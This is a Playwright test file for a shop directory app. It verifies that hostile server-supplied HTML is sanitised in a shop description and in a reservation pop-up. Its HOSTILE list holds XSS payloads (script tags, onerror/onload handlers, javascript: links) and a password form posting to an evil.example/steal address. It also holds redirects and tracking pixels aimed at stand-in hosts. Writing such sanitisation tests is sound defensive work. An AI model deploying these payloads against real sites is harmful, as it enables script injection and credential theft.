/*
 * Stores one text built from every snippet in HOSTILE in a shop's description and in its
 * reservation info, then opens that shop in the browser and inspects what the page made of it.
 * Listeners for requests and dialogs are attached before the first navigation and keep collecting
 * until the last assertions, so they cover the shop page and the pop-up alike. In between, a
 * single evaluation lists leftover elements, attributes, links and images, and the links are
 * clicked to see where they lead.
 */
import { snap } from './fixtures';
import { addShop, expect, test } from './directory-helpers';

/** Hostile server texts, each of which must reach the screen harmless. */
const HOSTILE: [string, string][] = [
  ['script', '<script>window.__pwned = "script"</script>'],
  ['handler', '<img src="x" onerror="window.__pwned = \'onerror\'">'],
  ['svg handler', '<svg onload="window.__pwned = \'svg\'"><circle r="5"></circle></svg>'],
  ['details handler', '<details open ontoggle="window.__pwned = \'toggle\'"><summary>s</summary></details>'],
  ['javascript link', '<a href="javascript:window.__pwned = \'js\'">js link</a>'],
  ['mixed-case link', '<a href=" JaVaScRiPt:window.__pwned = \'js2\'">js link 2</a>'],
  ['data link', '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">data link</a>'],
  ['vbscript link', '<a href="vbscript:msgbox(1)">vb link</a>'],
  [
    'form',
    '<form action="https://evil.example/steal"><input name="pwd" placeholder="Contrasenya"><button>Envia</button></form>',
  ],
  ['iframe', '<iframe src="https://evil.example/frame"></iframe>'],
  ['object', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/y.swf">'],
  ['overlay', '<div style="position:fixed;inset:0;z-index:99999;background:red">overlay</div>'],
  ['style sheet', '<style>ion-app { display: none !important }</style>'],
  ['class and id', '<p class="ion-page" id="main-content">clobber</p>'],
  [
    'base and meta',
    '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/">',
  ],
  ['link sheet', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['tracking image', '<img src="https://tracker.example/pixel.gif" alt="tracker">'],
  ['tracking srcset', '<img srcset="https://tracker.example/a.png 1x" alt="srcset">'],
  ['own image', '<img src="{ORIGIN}/uploads/botiga/botiga-101-1.svg" alt="own">'],
  ['outside link', '<a href="https://forn.example/">outside</a>'],
];

test('server HTML is shown without anything active, foreign or covering the screen', async ({
  page,
  db,
  platform,
}) => {
  // A paragraph with the case name precedes each snippet, so the rendered text shows how far the
  // content got. The own image needs an absolute address on the platform, which is known only at
  // run time, hence the {ORIGIN} placeholder; replace changes the first occurrence only, and that
  // snippet has just one.
  const text = HOSTILE.map(
    ([name, html]) => `<p>case ${name}:</p>${html.replace('{ORIGIN}', platform.url)}`,
  ).join('');
  addShop(db, {
    id: 903,
    nom: 'Text Hostil',
    descripcio: text,
    info: { info_reserva: text },
    services: { reservations: 1 },
  });
  // A request is recorded when it is issued, so an image or style sheet that was asked for counts
  // even though its host never answers.
  const foreign: string[] = [];
  page.on('request', (r) => {
    if (/evil\.example|tracker\.example/.test(r.url())) foreign.push(r.url());
  });
  const dialogs: string[] = [];
  // Once a dialog listener is attached, Playwright leaves closing to it; without dismiss the page
  // would stay blocked on the dialog.
  page.on('dialog', (d) => {
    dialogs.push(d.message());
    void d.dismiss();
  });

  await page.goto('/botiga?idBotiga=903');
  const body = page.getByTestId('botiga-descripcio').locator('app-rich-text');
  // This is the label of the last case, so once it shows, the whole text has been rendered and the
  // one-off evaluation below does not run too early.
  await expect(body).toContainText('case outside link:');
  await snap(page, 'rich-text-ca');

  const report = await body.evaluate((el) => ({
    pwned: (window as { __pwned?: string }).__pwned ?? null,
    forbidden: [
      ...el.querySelectorAll(
        'script, style, link, base, meta, iframe, frame, object, embed, form, input, button, svg, details, math',
      ),
    ].map((e) => e.localName),
    attributes: [...el.querySelectorAll('*')].flatMap((e) =>
      [...e.attributes]
        .map((a) => a.name)
        .filter((n) => n.startsWith('on') || ['style', 'class', 'id', 'srcset'].includes(n))
        .map((n) => `${e.localName}[${n}]`),
    ),
    hrefs: [...el.querySelectorAll('a[href]')].map((a) => a.getAttribute('href')),
    images: [...el.querySelectorAll('img')].map((i) => i.getAttribute('src')),
    // The middle of the screen belongs to the app, not to a planted overlay.
    covered: document.elementFromPoint(195, 420)?.textContent?.trim() === 'overlay',
  }));
  // Of the five links, the https one alone keeps an href. An image without a src would appear as
  // null, so a list of one entry also proves that the other three images are gone altogether.
  expect(report).toEqual({
    pwned: null,
    forbidden: [],
    attributes: [],
    hrefs: ['https://forn.example/'],
    images: [`${platform.url}/uploads/botiga/botiga-101-1.svg`],
    covered: false,
  });
  await expect(body.getByRole('img', { name: 'own' })).toHaveJSProperty('complete', true);

  // A link leaves the app; the app stays where it was.
  await page
    .context()
    .route('https://forn.example/**', (r) => r.fulfill({ body: 'forn', contentType: 'text/plain' }));
  // The wait for the popup starts before the click, as the event could otherwise fire with nobody
  // listening.
  const [outside] = await Promise.all([
    page.waitForEvent('popup'),
    body.getByRole('link', { name: 'outside' }).click(),
  ]);
  // A new page can still report a blank address when the event fires, so its address is polled.
  await expect.poll(() => outside.url()).toBe('https://forn.example/');
  await outside.close();
  // A link that lost its address does nothing.
  await body.getByText('js link', { exact: true }).click();
  await expect(page).toHaveURL(/\/botiga\?idBotiga=903$/);

  // The same text in a pop-up.
  await page.getByTestId('action-reserva').click();
  const message = page.getByTestId('popup-message');
  await expect(message).toContainText('case outside link:');
  // count() does not wait; the check for the last label just above is what guarantees that the
  // message is complete.
  expect(await message.locator('script, iframe, form, img[src*="tracker"], [style], [onerror]').count()).toBe(
    0,
  );
  await snap(page, 'rich-text-popup-ca');

  // Read again because the clicks and the pop-up came after the first report; the page was not
  // reloaded since, so a value set at any point would still be there.
  expect(await page.evaluate(() => (window as { __pwned?: string }).__pwned ?? null)).toBeNull();
  expect(dialogs).toEqual([]);
  expect(foreign).toEqual([]);
});
